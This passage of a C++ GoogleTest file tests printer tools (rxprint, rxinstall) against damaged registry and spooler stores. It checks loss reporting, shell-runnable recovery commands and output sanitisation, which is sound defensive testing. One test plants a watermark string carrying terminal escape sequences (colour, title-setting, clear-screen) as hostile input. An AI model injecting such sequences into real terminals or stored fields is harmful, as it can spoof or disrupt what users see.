    EXPECT_TRUE(Says(bob, "the record of the people's folders " + root_ + "/people, found damaged")) << bob.output;
    // The made-up item of a kind no part of the system notes is never told,
    // even without its controls: its finding is, once.
    EXPECT_FALSE(Says(bob, "a file ?[31m")) << bob.output;
    EXPECT_TRUE(Says(bob, "1 entry of the record of what went that this system does not write")) << bob.output;
    const e2e::CommandResult cyr = Run(root_, "rxinstall", {"install", "--media", RX_MEDIA_ROOT, "--printer", "LPT1:"}, "cyr");
    clean(cyr, "rxinstall");
    EXPECT_TRUE(Says(cyr, "the record of the people's folders " + root_ + "/people, found damaged")) << cyr.output;
    const e2e::CommandResult setup = RunSetup("alice", "ok\n");
    clean(setup, "Setup");
    EXPECT_TRUE(Says(setup, root_ + "/people")) << setup.output;
    // Nobody's folder is outside the users' folder.
    EXPECT_FALSE(fs::exists(root_ + "/windows/My Documents"));
}

// A text a person stored (a watermark's) that holds control characters, as
// a store someone else can write may: every road that shows it (a --set the
// sheet refuses, naming what the list offers; the list of settings) shows
// it without them.
TEST_F(DamagedStores, AStoredTextReachesNoTerminalWithItsControlCharacters) {
    const std::u16string text = u"CONF\x1b[31mRED\x1b]0;T\a\u009b2J";
    InRegistry([&] {
        HKEY k = nullptr;
        ASSERT_EQ(RegOpenKeyExW(HKEY_CURRENT_USER, WatermarkKey(u"WMarkListData1").c_str(), 0, KEY_ALL_ACCESS, &k),
                  ERROR_SUCCESS);
        ASSERT_EQ(RegSetValueExW(k, u"Watermark String", 0, REG_SZ, reinterpret_cast<const BYTE*>(text.c_str()),
                                 static_cast<DWORD>((text.size() + 1) * 2)),
                  ERROR_SUCCESS);
        RegCloseKey(k);
    });
    auto clean = [](const e2e::CommandResult& r, const std::string& road) {
        for (size_t i = 0; i < r.output.size(); ++i) {
            const unsigned char c = static_cast<unsigned char>(r.output[i]);
            const bool c1 = c == 0xC2 && i + 1 < r.output.size() && static_cast<unsigned char>(r.output[i + 1]) >= 0x80 &&
                            static_cast<unsigned char>(r.output[i + 1]) <= 0x9F;
            EXPECT_FALSE((c < 0x20 && c != '\n' && c != '\t') || c == 0x7F || c1)
                << road << ": a control character at " << i << ": " << r.output;
        }
        EXPECT_TRUE(Says(r, "CONF?[31mRED")) << road << ": " << r.output;
    };
    const e2e::CommandResult refused = Rxprint({"--set", "501=on", "--set", "502=No Such Mark"});
    EXPECT_EQ(refused.status, 2) << refused.output;
    clean(refused, "--set");
    clean(Rxprint({"--list-settings"}), "--list-settings");
}

// Setup started by a door that told what went already (the logon, which
// runs an update's continuation in Setup): its box does not tell it again.
TEST_F(DamagedStores, SetupStartedByADoorThatToldALossDoesNotTellItAgain) {
    ASSERT_EQ(Rxprint(DoorOf(false).args, "ada").status, 0);
    Damage("registry.db", Harm::Garbage);
    ASSERT_EQ(Rxprint(DoorOf(false).args, "ada").status, 0);
    // The items of what went, as the door hands them on: their ids.
    std::string ids;
    {
        std::istringstream in(rxtest::ReadFile(root_ + "/losses"));
        for (std::string line; std::getline(in, line);)
            if (line.rfind("item\t", 0) == 0) ids += (ids.empty() ? "" : " ") + line.substr(5, line.find('\t', 5) - 5);
    }
    ASSERT_FALSE(ids.empty());
    const std::string told = "What went with " + root_ + "/registry.db";
    const e2e::CommandResult after = RunSetup("ada", "ok\n", "", "RX_LOSSES_TOLD=" + ShellQuote(ids));
    EXPECT_FALSE(Says(after, told)) << after.output;
    const e2e::CommandResult alone = RunSetup("ada", "ok\n");
    EXPECT_TRUE(Says(alone, told)) << alone.output;
}

// Every kind of way back the doors name for what went (the installation of
// the printers rxinstall installed, named with the item and with the store's
// own account of what went, of a printer that went with the
// spooler's store, the installed options given again, the lists made
// again, the default printer chosen again, the secret texts' key table set
// up again, the listing that names the printers there): taken from the
// door's output as it stands and run as written by a shell (/bin/sh -c)
// whose PATH does not hold the build's bin folder, in the state that named
// it. Each names its program by its path (a bare name is not found there),
// ends well, and brings back what it names: what it made is shown, and the
// door run again no longer names it (or, where the door failed, works).
TEST_F(DamagedStores, EveryWayBackNamedRunsAsWrittenByAShell) {
    const std::string rxinstall = rxtest::ProgramTyped("rxinstall"), rxprint = rxtest::ProgramTyped("rxprint");
    // The shell's PATH: the system's folders, not the build's.
    const std::string path = "/usr/local/bin:/usr/bin:/bin";
    ASSERT_EQ(path.find(RX_BIN_DIR), std::string::npos);
    ASSERT_NE(e2e::RunShell("PATH=" + path + "; export PATH; command -v rxinstall || command -v rxprint").status, 0)
        << "a bare name is found on the shell's PATH: the test would not tell";
    const std::vector<std::string> secure = {"--printer", installed_,     "--set", "172=2",
                                             "--set",     "szSecurePrintId=4321", "--set", "szSecurePrintPassword=1234"};
    enum class After { Gone, DoorWorks, Nothing };
    struct Case {
        const char* what;
        const char* removed;             // the store removed first, below the root (nullptr: none)
        const char* person;              // who meets it and runs the way back
        const char* program;             // the door that names it
        std::vector<std::string> args;   // its arguments
        std::string lead;                // the text before the way back's sentence
        const char* program2;            // the program the way back names
        const char* pick;                // of several named, the one holding this ("": the first)
        std::string typed;               // what the person types at the way back's terminal
        std::string shows;               // its output shows what it brought back ("": nothing to show)
        After after;                     // what the door run again shows
        std::string gone;                // (Gone) the text it no longer shows ("": the way back itself)
    };
    const Case cases[] = {
        {"the printers rxinstall installed, with the registry", "registry.db", "bob", "rxinstall", {"list"},
         "Install the printers again from their media", "rxinstall", "", "", "printer\t" + installed_, After::Gone, ""},
        {"what the set-up wrote, with the registry, as the door that meets the loss says it", "registry.db", "ada",
         "rxprint", DoorOf(false).args, "comes back with the installation of each printer rxinstall installed, run again",
         "rxinstall", "", "", "printer\t" + installed_, After::Gone,
         "which the set-up of the printers rxinstall installed wrote"},
        {"the installed options, with the registry", "registry.db", "bob", "rxinstall", {"list"},
         "Give them again in each printer's device sheet: ", "rxprint", "--printer", "", "", After::Gone, ""},
        {"the lists, with the registry", "registry.db", "alice", "rxinstall", {"list"},
         "Make the entries again in the printer's document sheet and apply them (ok): ", "rxprint", "",
         "tab 1\nclick 215\nclick 250\nset 2403 2\nchoose 2405 Insert Sheet\nchoose 2407 Tray 2\nok\nok\n",
         "the printing preferences are kept", After::Nothing, ""},
        {"the default printer, with the registry", "registry.db", "alice", "rxinstall", {"list"},
         "Choose it again: ", "rxprint", "--printer", "", installed_ + " is now the default printer of alice",
         After::Gone, "Choose it again: "},
        {"the key table of the secret texts, with the registry", "registry.db", "alice", "rxprint", secure,
         "the driver refused the job, and nothing was printed", "rxprint", "", "", "", After::DoorWorks, ""},
        {"the printer that went with the spooler's store", "spooler/spooler.db", "bob", "rxinstall", {"list"},
         "Install the printer \"" + installed_ + "\" on the port LPT1: again", "rxinstall", "", "",
         "printer\t" + installed_, After::Gone, ""},
        {"a printer named that is not there", nullptr, "bob", "rxprint", {"--printer", "No Such Printer"},
         "there is no printer \"No Such Printer\"", "rxinstall", "", "", "printer\t" + installed_, After::Nothing,
         ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        SetUp();
        if (c.removed) ASSERT_GT(fs::remove_all(root_ + "/" + c.removed), 0u);
        if (c.removed && std::string(c.program) != "rxprint") {
            // The loss met first by a print, as a person meets it.
            const e2e::CommandResult met = Rxprint(DoorOf(false).args, c.person);
            ASSERT_EQ(met.status, 0) << met.output;
        }
        const e2e::CommandResult door = Run(root_, c.program, c.args, c.person);
        // The sentence that names it, from its lead to the line's end, and
        // the commands between its backticks.
        const size_t at = door.output.find(c.lead);
        ASSERT_NE(at, std::string::npos) << door.output;
        const std::string sentence = door.output.substr(at, door.output.find('\n', at) - at);
        // The first of its program (by its path) that holds the pick.
        const std::string program = std::string(c.program2) == "rxinstall" ? rxinstall : rxprint;
        std::string wayBack;
        for (size_t open = sentence.find('`'); open != std::string::npos;) {
            const size_t close = sentence.find('`', open + 1);
            if (close == std::string::npos) break;
            const std::string named = sentence.substr(open + 1, close - open - 1);
            if ((named == program || named.rfind(program + " ", 0) == 0) && named.find(c.pick) != std::string::npos) {
                wayBack = named;
                break;
            }
            open = sentence.find('`', close + 1);
        }
        ASSERT_FALSE(wayBack.empty()) << "no way back of " << program << " named by its path:\n" << sentence;
        // The words left to the person, filled in as the person would.
        std::string command = wayBack;
        for (const auto& [word, value] : {std::pair<std::string, std::string>{" --printer PORT", " --printer LPT1:"},
                                          {" --device NAME=VALUE", " --device 804=Installed"}})
            if (const size_t w = command.find(word); w != std::string::npos) command.replace(w, word.size(), value);
        const std::string in = root_ + "/../typed.txt";
        rxtest::WriteFile(in, c.typed);
        const e2e::CommandResult back = e2e::RunShell("PATH=" + path + "; export PATH; cd " + ShellQuote(root_) +
                                                      " && RX_ROOT=" + ShellQuote(root_) + " RX_USER_NAME=" +
                                                      ShellQuote(c.person) + " " + command + " < " + ShellQuote(in));
        EXPECT_EQ(back.status, 0) << command << "\n" << back.output;
        if (!c.shows.empty()) EXPECT_TRUE(Says(back, c.shows)) << command << "\n" << back.output;
        const e2e::CommandResult again = Run(root_, c.program, c.args, c.person);
        if (c.after == After::DoorWorks) EXPECT_EQ(again.status, 0) << again.output;
        if (c.after == After::Gone)
            EXPECT_FALSE(Says(again, c.gone.empty() ? "`" + wayBack + "`" : c.gone))
                << "still named after it ran\n" << again.output;
    }
}

}  // namespace
